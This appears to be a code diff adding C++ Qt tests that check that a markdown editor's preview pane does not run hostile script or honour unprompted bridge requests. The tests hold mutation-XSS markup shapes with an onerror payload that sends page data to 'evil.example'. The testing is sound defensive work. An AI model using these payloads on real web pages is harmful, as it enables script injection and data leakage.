@@ -231,3 +231,165 @@ TEST_F(PreviewSafetyTest, LoadedPageRunsNoDocumentScriptAndPostsNothing)
     // The hostile notes are on the page (the test saw the real thing).
     EXPECT_GT(evaluateInPage(coordinator, "document.querySelectorAll('a.wikilink').length").toInt(), 2);
 }
+
+namespace {
+
+// What a hostile note would run: a mark the test reads, and an address with
+// the page's text sent to the program to open.
+const QString Payload = QStringLiteral(
+    "window.__pwned=(window.__pwned||0)+1;window.webkit.messageHandlers.fileHandler.postMessage({type:'openURL',"
+    "url:'https://evil.example/'+document.body.innerText.length})");
+
+// Markup that is inert when parsed once, and makes a live image handler when
+// it is serialised and parsed again, or parsed with scripting on after a
+// parse with it off. Fed to the page as it stands (no sanitizer): the page's
+// own defences are tested.
+QStringList reparseShapes()
+{
+    return {
+        "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror="
+            + Payload + "&gt;\"></mglyph></table></mtext></math>",
+        "<noscript><p title=\"</noscript><img src=x onerror=" + Payload + ">\"></p></noscript>",
+        "<svg><style>&lt;img src=x onerror=" + Payload + "&gt;</style></svg>",
+        "<p title=\"&lt;/p&gt;&lt;img src=x onerror=" + Payload + "&gt;\">attribute</p>",
+    };
+}
+
+// A long article (over the length from which runs are parked) with the shapes
+// near its start, middle and end, and a block near the top that grows and
+// shrinks for ever, so that runs park and come back by themselves.
+QString longHostilePage(const QString &lastWords)
+{
+    const QStringList shapes = reparseShapes();
+    QStringList blocks;
+    for (int i = 0; i < 640; ++i) {
+        const QString line = QStringLiteral(" data-source-line=\"%1\"").arg(i + 1);
+        if (i == 1)
+            blocks << "<div" + line + " class=\"grow\"></div>";
+        else if (i == 3 || i == 320 || i == 630)
+            blocks << "<div" + line + ">" + shapes.join(QString()) + "</div>";
+        else
+            blocks << QStringLiteral("<p%1>Paragraph %2 with enough words to wrap in a narrow view, %3.</p>")
+                          .arg(line).arg(i).arg(i == 600 ? lastWords : QStringLiteral("as usual"));
+    }
+    return QStringLiteral("<!DOCTYPE html><html><head><style>body { margin: 0; padding: 0 24px; } "
+                          ".grow { animation: tp-grow 0.4s infinite alternate; } "
+                          "@keyframes tp-grow { from { height: 10px; } to { height: 3000px; } }</style></head><body>\n"
+                          "<article class=\"markdown-body\">\n%1\n</article>\n</body></html>")
+        .arg(blocks.join('\n'));
+}
+
+struct ListeningPane : ShownPreviewPane
+{
+    QStringList heard;
+
+    ListeningPane()
+    {
+        coordinator.onWikilinkClick = [this](const QString &name) { heard << "click " + name; };
+        coordinator.onWikilinkHover = [this](const QString &name, double, double) { heard << "hover " + name; };
+        coordinator.fileActions.openExternalURL = [this](const QUrl &url) { heard << "openURL " + url.toString(); };
+        coordinator.fileActions.showOpenPanel = [this] { heard << QStringLiteral("openPanel"); };
+        coordinator.fileActions.newDocument = [this] { heard << QStringLiteral("newDocument"); };
+        coordinator.fileActions.openDocument = [this](const QString &path, const QString &) { heard << "open " + path; };
+    }
+
+    bool load(const QString &html)
+    {
+        QSignalSpy finished(&coordinator, &PreviewPaneCoordinator::pageLoadFinished);
+        coordinator.loadHTML(html);
+        return waitUntil([&] { return !finished.isEmpty(); }, 60000) && finished.constLast().at(0).toBool();
+    }
+
+    // Which runs hold their blocks ("1") and which are parked ("0").
+    QString heldRuns()
+    {
+        return evaluate("Array.prototype.map.call(document.querySelectorAll('article > .tp-run'),"
+                        " function(r) { return r.childElementCount ? '1' : '0'; }).join('')")
+            .toString();
+    }
+
+    // Every image in the page has loaded or failed, its handlers (if any
+    // could run) have had their turn, and the bridge has passed on what it got.
+    bool settle()
+    {
+        if (!waitUntil([&] { return evaluate("Array.from(document.images).every(function (i) { return i.complete; })").toBool(); },
+                       60000))
+            return false;
+        evaluate("window.__settled = false; setTimeout(function () { window.__settled = true; }, 0);");
+        if (!waitUntil([&] { return evaluate("window.__settled === true").toBool(); }, 60000))
+            return false;
+        QCoreApplication::processEvents();
+        return true;
+    }
+};
+
+} // namespace
+
+TEST(PreviewReparseSafetyTest, ParkedRunsNeverTurnInertMarkupIntoScript)
+{
+    ListeningPane pane;
+    ASSERT_TRUE(pane.load(longHostilePage(QStringLiteral("as usual"))));
+    // To the end and back: the runs with the shapes park and come back.
+    // (Heights learnt on the way move the end: the view follows it.)
+    ASSERT_TRUE(waitUntil(
+        [&] {
+            pane.evaluate("window.scrollTo(0, document.documentElement.scrollHeight)");
+            const QString h = pane.heldRuns();
+            return h.startsWith('0') && h.endsWith('1');
+        },
+        60000))
+        << pane.heldRuns().toStdString();
+    ASSERT_TRUE(waitUntil(
+        [&] {
+            pane.evaluate("window.scrollTo(0, 0)");
+            const QString h = pane.heldRuns();
+            return h.startsWith('1') && h.endsWith('0');
+        },
+        60000))
+        << pane.heldRuns().toStdString();
+    // A patch far from the view lands in a parked run.
+    QSignalSpy patched(&pane.coordinator, &PreviewPaneCoordinator::pagePatched);
+    pane.coordinator.updateHTML(longHostilePage(QStringLiteral("edited")));
+    ASSERT_TRUE(waitUntil([&] { return !patched.isEmpty(); }, 60000));
+    // An inline handler that reaches the page's markup directly does not run.
+    pane.evaluate("var d = document.createElement('div');"
+                  "d.innerHTML = '<img src=\"nothing.png\" onerror=\"window.__pwned=1\">';"
+                  "document.body.appendChild(d);");
+    ASSERT_TRUE(pane.settle());
+
+    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
+    EXPECT_EQ(pane.heard, QStringList());
+    // The shapes were there all along, and the edit arrived.
+    // (Read in the same turn: runs far from the view are parked again after it.)
+    EXPECT_EQ(pane.evaluate("window._showAllRuns();"
+                            "document.querySelectorAll('article math, article svg').length + ' '"
+                            "+ document.querySelector('[data-source-line=\"601\"]').textContent")
+                  .toString(),
+              QStringLiteral("6 Paragraph 600 with enough words to wrap in a narrow view, edited."));
+    ASSERT_TRUE(pane.settle());
+    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
+    EXPECT_EQ(pane.heard, QStringList());
+}
+
+TEST(PreviewReparseSafetyTest, PageScriptAloneOpensNothing)
+{
+    ListeningPane pane;
+    ASSERT_TRUE(pane.load(QStringLiteral("<html><head><style>p {}</style></head><body><p>x</p></body></html>")));
+    // The hover goes last: once it is heard, the requests before it were too.
+    const QString ask = QStringLiteral(
+        "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openURL', url: 'https://example.com/'});"
+        "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openFile'});"
+        "window.webkit.messageHandlers.wikilinkHover.postMessage({type: 'hover', filename: 'n', x: 1, y: 2});");
+    pane.evaluate(ask);
+    ASSERT_TRUE(waitUntil([&] { return pane.heard.contains(QStringLiteral("hover n")); }, 60000));
+    QCoreApplication::processEvents();
+    EXPECT_EQ(pane.heard, QStringList{QStringLiteral("hover n")});
+
+    // Right after the user's own input the same requests are carried out.
+    pane.heard.clear();
+    giveUserInput(pane.coordinator, pane.view);
+    pane.evaluate(ask);
+    ASSERT_TRUE(waitUntil([&] { return pane.heard.size() == 3; }, 60000)) << pane.heard.join(", ").toStdString();
+    EXPECT_TRUE(pane.heard.contains(QStringLiteral("openURL https://example.com/")));
+    EXPECT_TRUE(pane.heard.contains(QStringLiteral("openPanel")));
+}
